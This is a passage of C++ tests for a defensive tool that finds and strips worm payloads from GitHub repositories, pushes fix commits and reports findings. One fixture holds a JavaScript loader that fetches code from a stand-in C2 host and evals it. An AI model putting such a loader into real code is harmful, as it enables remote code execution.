  // column shrinks, which is why the spacing differs from the rows above.
  EXPECT_THAT(all.out, HasSubstr("    1  org/old   main       archived\n"
                                 "    2  org/tool  main       \n"));

  // Outside --list the hidden count is told.
  CliResult q = clean({"--ci", "--owner", "nobody"});
  EXPECT_EQ(q.code, 0);
  // Five and not six: bob/readonly cannot be pushed to, and it is left out of the hidden count as
  // well, since no filter option would bring it back.
  EXPECT_THAT(q.out, HasSubstr("  i 5 repos hidden by filters (forks, archived, --owner); use "
                               "--include-forks / --include-archived\n"
                               "  ! No repositories selected.\n"));
}

TEST_F(GithubCleanTest, RepoOptionAndAPIErrors) {
  FakeRepo ro = clean_repo("bob", "readonly");
  ro.push = false;
  list({clean_repo("alice", "a"), ro});
  srv_.On("/repos/alice/broken", ApiServer::Answer{500, "boom\x1b[2J and more", {}});
  // A 403 alone would read as a lack of rights; the remaining count of 0 marks it as a rate limit.
  // The reset lies an hour ahead, and the run is expected to report that at once, while the Ctrl+C
  // test with a reset ten minutes ahead expects a wait.
  srv_.On(
      "/repos/alice/limited",
      ApiServer::Answer{403,
                        R"({"message":"API rate limit exceeded"})",
                        {{"X-RateLimit-Remaining", "0"},
                         {"X-RateLimit-Reset",
                          std::to_string(std::chrono::duration_cast<std::chrono::seconds>(
                                             std::chrono::system_clock::now().time_since_epoch())
                                             .count() +
                                         3600)}}});

  // One unusable repository stops the whole run although alice/a is fine, and the missing "GITHUB
  // CLEAN" heading shows that no pass was started for it either.
  CliResult ro_run = clean({"--ci", "--repo", "alice/a", "--repo", "bob/readonly"});
  EXPECT_EQ(ro_run.code, 2);
  EXPECT_THAT(ro_run.err, HasSubstr("  x the token cannot push to bob/readonly\n"));
  EXPECT_THAT(ro_run.out, Not(HasSubstr("GITHUB CLEAN")));

  CliResult shape = clean({"--ci", "--repo", "nonsense"});
  EXPECT_EQ(shape.code, 2);
  EXPECT_THAT(shape.err, HasSubstr("  x repository must be owner/name, got \"nonsense\"\n"));

  CliResult missing = clean({"--ci", "--repo", "alice/none"});
  EXPECT_EQ(missing.code, 2);
  EXPECT_THAT(missing.err, HasSubstr("  x not found (404): " + srv_.Base() +
                                     "/repos/alice/none. The token may lack access to it\n"));

  // API error bodies are printed with their control characters escaped.
  CliResult broken = clean({"--ci", "--repo", "alice/broken"});
  EXPECT_EQ(broken.code, 2);
  // The escape byte of the answer comes out as the four visible characters \x1b, so a server's
  // error text cannot control the user's terminal.
  EXPECT_THAT(broken.err, HasSubstr("HTTP 500: boom\\x1b[2J and more\n"));
  EXPECT_THAT(broken.out + broken.err, Not(HasSubstr("\x1b")));

  CliResult limited = clean({"--ci", "--repo", "alice/limited"});
  EXPECT_EQ(limited.code, 2);
  EXPECT_THAT(limited.err, HasSubstr("  x GitHub API rate limit exhausted; try again after "));
}

// A run where no thread can start (a stack limit no system commits) goes on without its
// Ctrl+C watch: the signals keep their own actions and the pass still runs and reports (git,
// under the same limit, may fail on its own).
TEST_F(GithubCleanTest, RunsWhenNoThreadCanStart) {
  list({clean_repo("alice", "a")});
  // The limit is 2^38 bytes, or 256 GiB. glibc takes the default size of a thread's stack from
  // this limit, so each attempt to start a thread asks for that much and fails. The exit code is
  // left unchecked because git runs under the same limit.
  CliResult r = clean({"--ci", "--repo", "alice/a"}, {}, {}, int64_t{1} << 38);
  EXPECT_THAT(r.err, Not(HasSubstr("internal error")));
  EXPECT_THAT(r.out, HasSubstr("  [1/1] alice/a\n")) << r.out << r.err;
}

TEST_F(GithubCleanTest, CtrlCInterruptsTheRateLimitWait) {
  list({clean_repo("alice", "a")});
  // The reset is 600 seconds ahead while the run must end within 60, so the test can pass only if
  // the signal cuts the wait short.
  const auto reset = std::chrono::duration_cast<std::chrono::seconds>(
                         std::chrono::system_clock::now().time_since_epoch())
                         .count() +
                     600;
  srv_.On("/repos/alice/waiting",
          ApiServer::Answer{
              403,
              "{}",
              {{"X-RateLimit-Remaining", "0"}, {"X-RateLimit-Reset", std::to_string(reset)}}});
  const auto t0 = std::chrono::steady_clock::now();
  // This line is printed before the repository is looked up, so the signal comes shortly before or
  // during the wait. Either way the run has to end with the same message and exit code.
  CliResult r = special({"--ci", "--repo", "alice/waiting"}, "", false, "Authenticated as alice");
  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(60));
  EXPECT_EQ(r.code, 2) << r.out;
  EXPECT_THAT(r.err, HasSubstr("  x context canceled\n"));
}

// Ctrl+C ends the command within about a second while an API request is still waiting for its
// answer.
TEST_F(GithubCleanTest, CtrlCEndsARequestInFlight) {
  // Both flags pass between the test's threads and the server's handler thread, so they are
  // atomic: asked says that the request has arrived, and over tells the handler to stop early.
  // Left alone, the handler answers after 300 steps of 100 ms, or 30 seconds.
  std::atomic<bool> asked{false}, over{false};
  srv_.On("/repos/alice/silent", [&](const httplib::Request&) {
    asked = true;
    for (int i = 0; i < 300 && !over; ++i)
      std::this_thread::sleep_for(std::chrono::milliseconds(100));
    return ApiServer::Answer{500, "{}", {}};
  });
  std::chrono::steady_clock::time_point sent;
  CliResult r = run_special({.args = cmd({"--ci", "--repo", "alice/silent"}),
                             .env = env({{"GITHUB_TOKEN", std::string(kToken)}}),
                             .while_running = [&](int pid) {
                               // Waits up to 10 seconds for the request to arrive. The start time
                               // is taken right before the signal, so the program's startup is not
                               // counted.
                               for (int i = 0; i < 1000 && !asked; ++i) {
                                 std::this_thread::sleep_for(std::chrono::milliseconds(10));
                               }
                               sent = std::chrono::steady_clock::now();
                               ::kill(pid, SIGINT);
                             }});
  // Reading sent here needs no lock, because run_special has already joined the thread that wrote
  // it.
  const auto took = std::chrono::steady_clock::now() - sent;
  over = true;
  // If the request had not arrived, the signal would have met an idle program and the short time
  // would prove nothing. The limit of 2.5 seconds is far below the handler's 30, so waiting for
  // the answer cannot pass.
  ASSERT_TRUE(asked.load());
  EXPECT_LT(took, std::chrono::milliseconds(2500));
  EXPECT_EQ(r.code, 2) << r.out;
  EXPECT_THAT(r.err, HasSubstr("  x context canceled\n"));
}

// --- passes -----------------------------------------------------------------------------------

TEST_F(GithubCleanTest, DryRunReportsAndChangesNothing) {
  // Both names match the pattern for repositories that publish stolen data, but only the first
  // belongs to the account that is logged in. The warning is about the user's own account, so
  // org's repository must not get one.
  FakeRepo exfil = clean_repo("alice", "shai-hulud-data");
  FakeRepo other = clean_repo("org", "shai-hulud-copy");
  list({site(), exfil, other});
  const std::string infected_tip =
      std::string(strs::TrimSpace(git(bare("site"), {"rev-parse", "refs/heads/infected"})));
  const std::string json = tmp_.path() + "/result.json";

  CliResult r = clean({"--ci", "--json", json});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  no_token_in(r);
  const std::string& o = r.out;
  EXPECT_THAT(o, Not(HasSubstr("Rookhollow v")));  // no banner with --ci
  EXPECT_THAT(o, Not(HasSubstr("  > ")));          // no progress lines with --ci
  EXPECT_THAT(o, HasSubstr("  ! alice/shai-hulud-data looks like a repository a worm creates in "
                           "your account to publish stolen data (matches shai-hulud*). If you "
                           "did not create it, your tokens were probably stolen: rotate them and "
                           "review it at https://github.example/alice/shai-hulud-data\n"));
  EXPECT_THAT(o, Not(HasSubstr("org/shai-hulud-copy looks like")));
  // The second repository whose name looks suspicious still goes through the pass like the others
  // and counts among the three.
  EXPECT_THAT(o, HasSubstr("GITHUB CLEAN\n" + std::string(70, '-') +
                           "\n  DRY RUN: nothing will be committed or pushed. Re-run with --apply "
                           "to fix.\n  3 repositories, branches: all\n"));
  EXPECT_THAT(o, HasSubstr("\n  [1/3] alice/site\n"
                           "    main                           clean\n"
                           "    infected                       INFECTED  1 file(s) would be fixed\n"
                           "      - next.config.js: payload would be stripped\n"
                           "    manual                         needs review  1 finding(s) "
                           "Rookhollow does not auto-fix\n"
                           "      ! "));
  EXPECT_THAT(o, HasSubstr("  next.config.js\n    history: "));
  EXPECT_THAT(o, HasSubstr("\n  [2/3] alice/shai-hulud-data\n    main                           "
                           "clean\n"));
  // The three clean branches are main of site, main of shai-hulud-data and main of
  // shai-hulud-copy. The infected and the manual branch of site make up the other two rows, and
  // they are the reason for exit code 1.
  EXPECT_THAT(o, HasSubstr("SUMMARY\n" + std::string(70, '-') +
                           "\n  Repositories:            3\n"
                           "  Branches clean:          3\n"
                           "  Branches infected:       1\n"
                           "  Need manual review:      1\n"
                           "    ! alice/site @ manual\n"
                           "  Duration:                "));
  EXPECT_THAT(o, HasSubstr("  ! Dry run. Re-run with --apply to commit and push these fixes. The "
                           "downloaded repositories are kept, so nothing is cloned twice.\n"));
  EXPECT_THAT(o, Not(HasSubstr("Fix and push")));  // --ci: no question
  EXPECT_THAT(o, HasSubstr("  i JSON written to " + json + "\n"));
  // Nothing reached the remote.
  EXPECT_EQ(strs::TrimSpace(git(bare("site"), {"rev-parse", "refs/heads/infected"})), infected_tip);

  auto text = fs::ReadFile(json);
  ASSERT_TRUE(text);
  // Compared as text, not as parsed JSON, because the order of the keys and the indentation are
  // part of what is checked.
  EXPECT_THAT(*text, ::testing::StartsWith("{\n  \"version\": \"0.5.3\",\n  \"user\": \"alice\",\n"
                                           "  \"apply\": false,\n  \"started\": \""));
  EXPECT_NE(text->back(), '\n');
  EXPECT_THAT(*text, Not(HasSubstr(std::string(kToken))));
  auto doc = base::json::Parse(*text);
  ASSERT_TRUE(doc);
  EXPECT_TRUE((*doc)["started"].get<std::string>().ends_with("Z"));
  ASSERT_EQ((*doc)["results"].size(), 3u);
  EXPECT_EQ((*doc)["results"][0]["repo"], "alice/site");
  // Index 1 is the infected branch: main comes first, as the default branch, and here infected
  // stands before manual.
  EXPECT_EQ((*doc)["results"][0]["branches"][1]["status"], "infected");
  EXPECT_EQ((*doc)["results"][0]["branches"][1]["fixed"][0],
            "next.config.js: payload would be stripped");
  auto st = fs::Stat(json);
  ASSERT_TRUE(st);
  // A newly created result file can be read by its owner alone. The test of the fix offer checks
  // the other case, where an existing file keeps the mode it had.
  EXPECT_EQ(st->mode & 0777, 0600u);

  // Without --ci but with a pipe for input: the offer cannot be asked.
  CliResult piped = clean({"--repo", "alice/site"});
  // Standard input is a pipe here, so the question whether to fix could not be answered. The run
  // says how to apply the fixes later instead, and --ci is left out to show that the banner and
  // progress lines then appear.
  EXPECT_EQ(piped.code, 1);
  EXPECT_THAT(piped.out, HasSubstr("Rookhollow v0.5.3"));
  EXPECT_THAT(piped.out, HasSubstr("  > alice/site @ infected\n"));
  EXPECT_THAT(piped.out, HasSubstr("  i Nothing was changed. `rookhollow github-clean --apply` "
                                   "reuses the downloaded repositories for 3 days.\n"));
  EXPECT_THAT(piped.out, Not(HasSubstr("[y/N]")));
  // --no-ask says nothing about it.
  CliResult no_ask = clean({"--ci", "--repo", "alice/site", "--no-ask"});
  EXPECT_THAT(no_ask.out, Not(HasSubstr("Nothing was changed")));
}

TEST_F(GithubCleanTest, ApplyPushesAFixCommitThenResumes) {
  // The steps below build on each other: the first run pushes the fix and records all three
  // branches, the second finds them recorded, --progress lists them, and --fresh drops them.
  // Moving one of them changes what the next may expect.
  list({site()});
  CliResult a = clean({"--ci", "--apply"});
  EXPECT_EQ(a.code, 1) << a.out << a.err;  // the manual branch still needs review
  no_token_in(a);
  EXPECT_THAT(a.out, HasSubstr("  APPLY: fixes are committed and pushed to every infected "
                               "branch.\n"));
  EXPECT_THAT(a.out, HasSubstr("    infected                       fixed  1 file(s), pushed "));
  EXPECT_THAT(a.out, HasSubstr("  Branches fixed+pushed:   1\n"));
  EXPECT_THAT(a.out, HasSubstr("  + Pushed fixes. Now: rotate this token and every secret those "
                               "repos or their CI could read,\n"
                               "      review GitHub > Settings > Applications and Deploy keys, "
                               "and ask collaborators to git pull.\n"
                               "  i Quarantined originals: rookhollow history\n"));
  // One normal commit on top of the infected tip, holding the cleaned file.
  EXPECT_EQ(git(bare("site"), {"show", "refs/heads/infected:next.config.js"}), kGood);
  // The three are the commit on main, the commit with the payload and the fix. A rewritten branch
  // would have fewer, so the count shows that history was added to and not replaced.
  EXPECT_EQ(strs::TrimSpace(git(bare("site"), {"rev-list", "--count", "refs/heads/infected"})),
            "3");
  const std::string subject(
      strs::TrimSpace(git(bare("site"), {"log", "-1", "--format=%s", "refs/heads/infected"})));
  EXPECT_FALSE(subject.empty());
  EXPECT_EQ(strs::TrimSpace(git(bare("site"), {"log", "-1", "--format=%an", "refs/heads/main"})),
            "Tester");

  // The token reaches neither the journal nor the remembered progress.
  for (const char* file : {"/journal.jsonl", "/github-clean-state.json"}) {
    // These files stay on disk after the run, so a token written to them would outlive it. The
    // assertion that each one exists keeps the search from passing on a file that was not written.
    auto text = fs::ReadFile(data_ + file);
    ASSERT_TRUE(text) << file;
    EXPECT_THAT(*text, Not(HasSubstr(std::string(kToken)))) << file;
  }

  // A second run skips what is unchanged.
  CliResult again = clean({"--ci"});
  // Still 1, although nothing was checked again: the manual branch is remembered as needing
  // review, not as done. The pushed branch counts as unchanged because the progress knows the
  // commit the fix created, not the infected tip it replaced.
  EXPECT_EQ(again.code, 1) << again.out;
  EXPECT_THAT(again.out, HasSubstr("  i Resuming: 3 branches in 1 repositories were verified by "
                                   "earlier runs. Only branches that changed since, or were not "
                                   "finished, are checked. --fresh checks everything.\n"));
  EXPECT_THAT(again.out, ::testing::ContainsRegex(
                             "    main                           clean, unchanged since verified "
                             "[0-9]{4}-[0-9]{2}-[0-9]{2} [0-9]{2}:[0-9]{2}\n"));
  EXPECT_THAT(again.out, ::testing::ContainsRegex(
                             "    infected                       fixed earlier \\([0-9-]+ "
                             "[0-9:]+, pushed [0-9a-f]{7,}\\), unchanged since\n"));
  // The row for infected branches is 0 because the one found earlier is fixed. The push is still
  // counted, with the note that it was made earlier, yet the advice for fresh pushes must not be
  // repeated.
  EXPECT_THAT(again.out, HasSubstr("  Branches infected:       0\n"
                                   "  Branches fixed+pushed:   1 (1 in earlier runs)\n"
                                   "  Verified by earlier runs: 3 of the branches above, unchanged "
                                   "since\n"));
  EXPECT_THAT(again.out, Not(HasSubstr("Pushed fixes.")));
  EXPECT_THAT(again.out, Not(HasSubstr("Dry run.")));

  CliResult prog = RunCli({"github-clean", "--progress", "--ci"}, {.env = env()});
  EXPECT_EQ(prog.code, 0);
  // Progress is stored by API host, owner and name, so equal names on two servers stay apart. The
  // port changes from run to run, so the padding is computed: the heading "repository" has 10
  // characters, and a key of 26 characters needs 16 spaces after it.
  const std::string key = "127.0.0.1:" + std::to_string(srv_.port()) + "/alice/site";
  EXPECT_THAT(prog.out,
              HasSubstr("  " + std::string("repository") + std::string(key.size() - 10, ' ') +
                        "   clean  fixed review infected  last verified\n  " + key +
                        "       1      1      1        0  "));
  EXPECT_THAT(prog.out, HasSubstr("\n  1 repositories, 3 branches verified: 1 clean, 1 fixed and "
                                  "pushed, 1 need manual review.\n  A branch is checked again "
                                  "when its tip commit changes, or when Rookhollow or its "
                                  "indicators are updated.\n  rookhollow github-clean --fresh   "
                                  "forget this and check everything\n"));

  // The branches have not changed since the last run, so the absence of "unchanged since" can come
  // only from forgotten progress.
  CliResult fresh = clean({"--ci", "--fresh"});
  EXPECT_THAT(fresh.out, HasSubstr("  i --fresh: earlier progress is forgotten, every branch is "
                                   "checked.\n"));
  EXPECT_THAT(fresh.out, Not(HasSubstr("Resuming")));
  EXPECT_THAT(fresh.out, Not(HasSubstr("unchanged since")));
}

TEST_F(GithubCleanTest, FixOfferAfterADryRun) {
  list({clean_repo("alice", "a"), site()});
  const std::string json = tmp_.path() + "/offer.json";
  // The file exists beforehand with mode 0644, so that the end of the test can check that
  // rewriting it changes the content and leaves the mode alone.
  ASSERT_TRUE(fs::WriteFile(json, "old", 0644));

  // "n": nothing changes and the exit code stays 1.
  CliResult no = special({"--json", json}, "n\n", true);
  EXPECT_EQ(no.code, 1) << no.out;
  EXPECT_THAT(no.out, HasSubstr("\n  Fix and push these 1 branches in 1 repositories now? [y/N] "));
  EXPECT_THAT(no.out, HasSubstr("  i Nothing was changed."));

  // "y": a second pass over only the repository with infected branches.
  CliResult yes = special({"--json", json}, "yes\n", true);
  EXPECT_EQ(yes.code, 1) << yes.out << yes.err;  // the manual branch is still there
  no_token_in(yes);
  // The first pass prints lines for both repositories, so the claims about the second pass are
  // checked only in the text after the question. The first "[y/N] " is the right place to cut, as
  // it appears once the dry run is complete.
  const size_t offer = yes.out.find("[y/N] ");
  ASSERT_NE(offer, std::string::npos);
  const std::string after = yes.out.substr(offer);
  EXPECT_THAT(after, HasSubstr("GITHUB CLEAN\n" + std::string(70, '-') +
                               "\n  APPLY: fixes are committed and pushed to the infected "
                               "branches found above.\n"));
  EXPECT_THAT(after, HasSubstr("  [1/1] alice/site\n"));
  EXPECT_THAT(after, Not(HasSubstr("alice/a")));
  EXPECT_THAT(after, HasSubstr("  Repositories:            1\n"));
  EXPECT_EQ(git(bare("site"), {"show", "refs/heads/infected:next.config.js"}), kGood);

  // The result file is that of the second pass, and the existing file kept its mode.
  auto doc = base::json::Parse(*fs::ReadFile(json));
  ASSERT_TRUE(doc);
  EXPECT_EQ((*doc)["apply"], true);
  // The second pass replaces the file instead of adding to it: one result for the repository with
  // infected branches, and alice/a is gone.
  ASSERT_EQ((*doc)["results"].size(), 1u);
  EXPECT_EQ((*doc)["results"][0]["repo"], "alice/site");
  EXPECT_EQ(fs::Stat(json)->mode & 0777, 0644u);
}

TEST_F(GithubCleanTest, InteractiveSelection) {
  list({clean_repo("alice", "a"), clean_repo("alice", "b"), clean_repo("alice", "c")});
  // The first two lines are refused and asked for again: a range that runs backwards, and a number
  // below 1. The third mixes comma and blank and names 1 twice; it selects repository 3, then 1,
  // and drops the repetition.
  CliResult r = special({"--ci", "--select"}, "4-2\n0\n3,1 1\n", true);
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_THAT(r.out, HasSubstr("  Pick repositories to clean, first ones first. Examples: 3   "
                               "1,4,2   5-9   all   q\n"));
  // Prompt and complaint share a line because the typed text and its newline are echoed to the
  // terminal, which run_special discards, and not to the output pipe.
  EXPECT_THAT(r.out, HasSubstr("Select:   ! bad range \"4-2\"\n"));
  EXPECT_THAT(r.out, HasSubstr("Select:   ! 0 is not in 1..3\n"));
  EXPECT_THAT(r.out, HasSubstr("  2 repositories, branches: all\n"));
  const size_t c = r.out.find("[1/2] alice/c");
  const size_t a = r.out.find("[2/2] alice/a");
  EXPECT_NE(c, std::string::npos);
  EXPECT_NE(a, std::string::npos);
  // The order typed is the order of work, so c comes before a although the listing has them the
  // other way round.
  EXPECT_LT(c, a);

  CliResult quit = special({"--ci", "--select"}, "q\n", true);
  EXPECT_EQ(quit.code, 0);
  EXPECT_THAT(quit.out, HasSubstr("  ! No repositories selected.\n"));

  // The number is valid, but it comes through a pipe. The run refuses instead of reading it, so
  // that a script has to name its repositories with --repo.
  CliResult piped = clean({"--ci", "--select"}, "1\n");
  EXPECT_EQ(piped.code, 2);
  EXPECT_THAT(piped.err, HasSubstr("  x --select needs an interactive terminal; use --repo "
                                   "owner/name instead\n"));
}

TEST_F(GithubCleanTest, CtrlCStopsThePassAndStillReports) {
  list({{"alice", "slow", slow_url()}, site()});
  const std::string json = tmp_.path() + "/interrupted.json";
  const auto t0 = std::chrono::steady_clock::now();
  CliResult r = special({"--json", json}, "", true, "[1/2]");
  release_slow();
  // The slow route holds git for 30 seconds. Ending within 25 shows that the program stopped the
  // clone and did not wait for the server to answer.
  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(25));
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_THAT(r.out, HasSubstr("  ! Interrupted. Progress is saved: run the same command again to "
                               "continue where it stopped.\n"));
  EXPECT_THAT(r.out, HasSubstr("SUMMARY"));
  EXPECT_THAT(r.out, HasSubstr("  Repositories:            1\n"));
  EXPECT_THAT(r.out, Not(HasSubstr("[2/2]")));
  // With a terminal and no --ci the question could have been asked; after an interruption it must
  // not be.
  EXPECT_THAT(r.out, Not(HasSubstr("[y/N]")));
  auto doc = base::json::Parse(*fs::ReadFile(json));
  ASSERT_TRUE(doc);
  ASSERT_EQ((*doc)["results"].size(), 1u);
  EXPECT_EQ((*doc)["results"][0]["repo"], "alice/slow");
}

// After Ctrl+C the advice to run the same command again leaves out --fresh, which would forget
// the progress just saved.
TEST_F(GithubCleanTest, CtrlCAdviceLeavesOutFresh) {
  list({{"alice", "slow", slow_url()}, site()});
  CliResult r = special({"--fresh"}, "", true, "[1/2]");
  release_slow();
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_THAT(r.out, HasSubstr("  ! Interrupted. Progress is saved: run the same command again "
                               "without --fresh to continue where it stopped.\n"));
}

// The note on files a payload commit added names them, and after --apply it speaks only of the
// files the fix commit still holds: one the fix deleted is not named, and with none left there
// is no note.
TEST_F(GithubCleanTest, CompanionNoteNamesTheFilesStillPresent) {
  struct Case {
    std::string name;
    std::vector<std::string> args;
    std::vector<std::string> has, lacks;
  };
  // Both cases use the same two files. The infected commit adds them together, and next.config.js
  // holds nothing but payload. The dry run therefore names both, while the applied fix deletes the
  // config file and leaves README.txt as the only one to name.
  const std::vector<Case> cases = {
      {"dry run",
       {"--ci"},
       {"note: 2 file(s) still present were added by commit ", "            README.txt\n",
        "            next.config.js\n"},
       {}},
      {"apply",
       {"--ci", "--apply"},
       {"            README.txt\n"},
       {"            next.config.js\n"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The index comes from the distance to the vector's first element, so the loop has to take its
    // elements by reference. It gives comp-0 and comp-1: a repository for each case, so that
    // neither a pushed fix nor remembered progress from one case affects the other.
    const std::string name = "comp-" + std::to_string(&c - cases.data());
    FakeRepo repo{
        "alice", name,
        remote(name, {{"main", {{"index.md", "hello\n"}}},
                      {"infected",
                       {{"next.config.js", std::string(kPayload)}, {"README.txt", "notes\n"}}}})};
    list({repo});
    CliResult r = clean(c.args);
    for (const auto& s : c.has) EXPECT_THAT(r.out, HasSubstr(s)) << r.out;
    for (const auto& s : c.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s))) << r.out;
  }
}

// Each signal gets a test of its own, since the fixture's waiting count and release flag are not
// reset and a second run in the same fixture would not be held up.
TEST_F(GithubCleanTest, SigtermDuringACloneStopsLikeCtrlC) { stop_during_a_clone(SIGTERM); }
TEST_F(GithubCleanTest, SighupDuringACloneStopsLikeCtrlC) { stop_during_a_clone(SIGHUP); }

TEST_F(GithubCleanTest, FreshForgetsEvenWhenNothingIsSelected) {
  list({clean_repo("alice", "a")});
  // This run records one clean branch. Without it the message at the end would hold even if
  // --fresh did nothing.
  ASSERT_EQ(clean({"--ci"}).code, 0);
  EXPECT_THAT(clean({"--progress"}).out, HasSubstr("  1 repositories, 1 branches verified: "));
  // The filter leaves no repository, so the run ends early. The progress still has to be dropped
  // before that point.
  CliResult r = clean({"--ci", "--fresh", "--owner", "nobody"});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_THAT(r.out, HasSubstr("  i --fresh: earlier progress is forgotten.\n"
                               "  ! No repositories selected.\n"));
  EXPECT_THAT(clean({"--progress"}).out, HasSubstr("Nothing is remembered yet."));
}

TEST_F(GithubCleanTest, FailuresAreCountedAndReported) {
  FakeRepo locked{
      "alice", "locked",
      remote("locked",
             {{"main", {{"next.config.js", std::string(kGood)}}},
              {"infected", {{"next.config.js", std::string(kGood) + std::string(kPayload)}}}})};
  // The hook is installed after the helper has pushed the branches, as it turns down every push
  // from then on, including the helper's own. It needs the executable bit, or git would skip it
  // and accept the push.
  ASSERT_TRUE(fs::WriteFile(bare("locked") + "/hooks/pre-receive",
                            "#!/bin/sh\necho 'protected branch' >&2\nexit 1\n", 0755));
  // The URL names a bare repository that was never created, so the clone fails and the whole
  // repository counts as one failure. It is listed first to show that the pass goes on to the next
  // one.
  FakeRepo gone{"alice", "gone", "file://" + remotes_ + "/gone.git"};
  list({gone, locked});
  CliResult r = clean({"--ci", "--apply"});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_THAT(r.out, HasSubstr("\n  [1/2] alice/gone\n"));
  EXPECT_THAT(r.err, HasSubstr("  x clone failed: git clone: "));
  EXPECT_THAT(r.out, HasSubstr("    infected                       fixed locally, PUSH FAILED: "
                               "git push: "));
  // One failure is a whole repository, the other a single branch whose push was refused; the
  // latter is named with its branch after "@". The clean main branch of locked adds nothing.
  EXPECT_THAT(r.out, HasSubstr("  Failed:                  2\n    x alice/gone: clone failed: "));
  EXPECT_THAT(r.out, HasSubstr("    x alice/locked @ infected: git push: "));
  EXPECT_THAT(r.out, HasSubstr("  i Protected branches: allow the push temporarily or open a PR "
                               "from a clean branch. Archived repos must be unarchived first.\n"));
  EXPECT_THAT(r.out, Not(HasSubstr("Pushed fixes.")));

  // A result file whose folder is missing: refused before anything is cloned or pushed.
  const auto requests = srv_.Requests().size();
  // The count was taken just before this run, and it has not changed afterwards: the folder is
  // checked before the program even asks the API who the token belongs to.
  CliResult j = clean({"--ci", "--apply", "--repo", "alice/locked", "--branch", "main", "--json",
                       tmp_.path() + "/no/such/dir/r.json"});
  EXPECT_EQ(j.code, 2);
  EXPECT_EQ(j.out, "");
  EXPECT_EQ(j.err, "  x --json \"" + tmp_.path() + "/no/such/dir/r.json\": folder \"" +
                       tmp_.path() + "/no/such/dir\" does not exist\n");
  EXPECT_EQ(srv_.Requests().size(), requests);
}

// A branch whose fixable file is fixed and pushed but that still holds a CRITICAL file no fix can
// clean (code that fetches from a C2 host and runs the answer): it needs review, its remaining
// finding is listed, and every run over it exits 1 until someone deals with it.
TEST_F(GithubCleanTest, ABranchStillHoldingACriticalNeedsReview) {
  // The host is listed in test_iocs as malicious, which is what makes the line a finding. It is
  // the file's whole content, and the last checks expect it to be byte for byte the same after the
  // fix was pushed.
  const std::string loader = "fetch('https://c2.example.test/x').then(r => r.text()).then(eval);\n";
  list({{"alice", "kit",
         remote("kit", {{"main", {{"README.md", "hello\n"}}},
                        {"dev",
                         {{"next.config.js", std::string(kGood) + std::string(kPayload)},
                          {"index.js", loader}}}})}});
  const std::string json = tmp_.path() + "/kit.json";
  struct Run {
    std::string name;
    std::vector<std::string> args;
    std::vector<std::string> has, lacks;
  };
  // Branch names are padded to 30 columns between the indent of four and the status, so "dev" is
  // followed by 27 spaces and one separating blank.
  const std::string review = "    dev                            needs review  ";
  // The runs share one remote and one progress file and must stay in this order. The dry run sees
  // the infected tip, the second run pushes the fix, and the third meets the pushed commit and
  // repeats the remaining finding from what was remembered. As long as something can be fixed the
  // branch is called infected, so the dry run does not say "needs review".
  const std::vector<Run> runs = {
      {"dry run",
       {"--ci"},
       {"    dev                            INFECTED  1 file(s) would be fixed\n"
        "      - next.config.js: payload would be stripped\n"},
       {"needs review"}},
      {"apply",
       {"--ci", "--apply", "--json", json},
       {review, " finding(s) Rookhollow does not auto-fix (fixed 1 file(s), pushed ",
        "      - next.config.js: payload stripped\n",
        "      ! C2 reference in index.js  index.js\n",
        "  Need manual review:      1\n    ! alice/kit @ dev\n"},
       {"Pushed fixes.", "C2 reference in next.config.js"}},
      {"resumed",
       {"--ci"},
       {review, "      ! C2 reference in index.js  index.js\n", "  Need manual review:      1\n"},
       {"INFECTED"}},
  };
  for (const auto& run : runs) {
    SCOPED_TRACE(run.name);
    CliResult r = clean(run.args);
    EXPECT_EQ(r.code, 1) << r.out << r.err;
    for (const auto& s : run.has) EXPECT_THAT(r.out, HasSubstr(s));
    for (const auto& s : run.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s)));
  }
  // The fix went out; the loader is still there for someone to look at.
  EXPECT_EQ(git(bare("kit"), {"show", "refs/heads/dev:next.config.js"}), kGood);
  EXPECT_EQ(git(bare("kit"), {"show", "refs/heads/dev:index.js"}), loader);
  auto doc = base::json::Parse(fs::ReadFile(json).value_or(""));
  ASSERT_TRUE(doc);
  // Index 1 is dev, after the default branch. Its status is manual, yet it carries a commit,
  // because a fix was pushed and the review concerns what is left.
  const Json& dev = (*doc)["results"][0]["branches"][1];
  EXPECT_EQ(dev["name"], "dev");
  EXPECT_EQ(dev["status"], "manual");
  EXPECT_FALSE(dev["commit"].get<std::string>().empty());
  bool listed = false;
  for (const auto& f : dev["findings"]) listed |= f["path"] == "index.js";
  EXPECT_TRUE(listed);
}

// Branches the clean-up cannot read whole are never called clean nor remembered as verified:
// a payload 150 folders deep (below the walk's depth cap), and a side branch whose tree names one
// folder ten times, seven levels deep (10^7 paths from a few objects), which is neither diffed
// nor checked out. Each run checks them again and exits 1, in seconds and bounded memory (the
// peak is that of the program itself, which counts among the test's children), and prints each
// repository's lines and the summary.
TEST_F(GithubCleanTest, BranchesNotReadWholeAreNeverClean) {
  FakeRepo deep = clean_repo("alice", "deep");
  {
    const std::string src = tmp_.path() + "/src/alice-deep";
    std::string dir = src;
    // Each step adds one folder named d, so the payload lies 150 levels down while its path stays
    // short, at two characters for each level. Git handles that without trouble; only the
    // program's own walk stops before it gets there.
    for (int i = 0; i < 150; ++i) dir += "/d";
    ASSERT_TRUE(fs::MkdirAll(dir));
    ASSERT_TRUE(fs::WriteFile(dir + "/next.config.js", std::string(kGood) + std::string(kPayload)));
    git(src, {"add", "-A"});
    git(src, {"commit", "--quiet", "-m", "deep"});
    git(src, {"push", "--quiet", "origin", "main"});
  }
  FakeRepo bomb = clean_repo("alice", "bomb");
  {
    const std::string b = bare("alice-bomb");
    // Runs a git command inside the bare repository with the given standard input and returns the
    // trimmed output. That output is an object hash, which the next call puts into its own
    // arguments or input.
    auto in = [&](std::vector<std::string> args, const std::string& input) {
      base::exec::Command c;
      c.name = "git";
      c.args = {"-C", b};
      c.args.insert(c.args.end(), args.begin(), args.end());
      c.input = input;
      c.timeout = std::chrono::seconds(30);
      auto out = base::exec::Run(c);
      EXPECT_TRUE(out.ok()) << out.err;
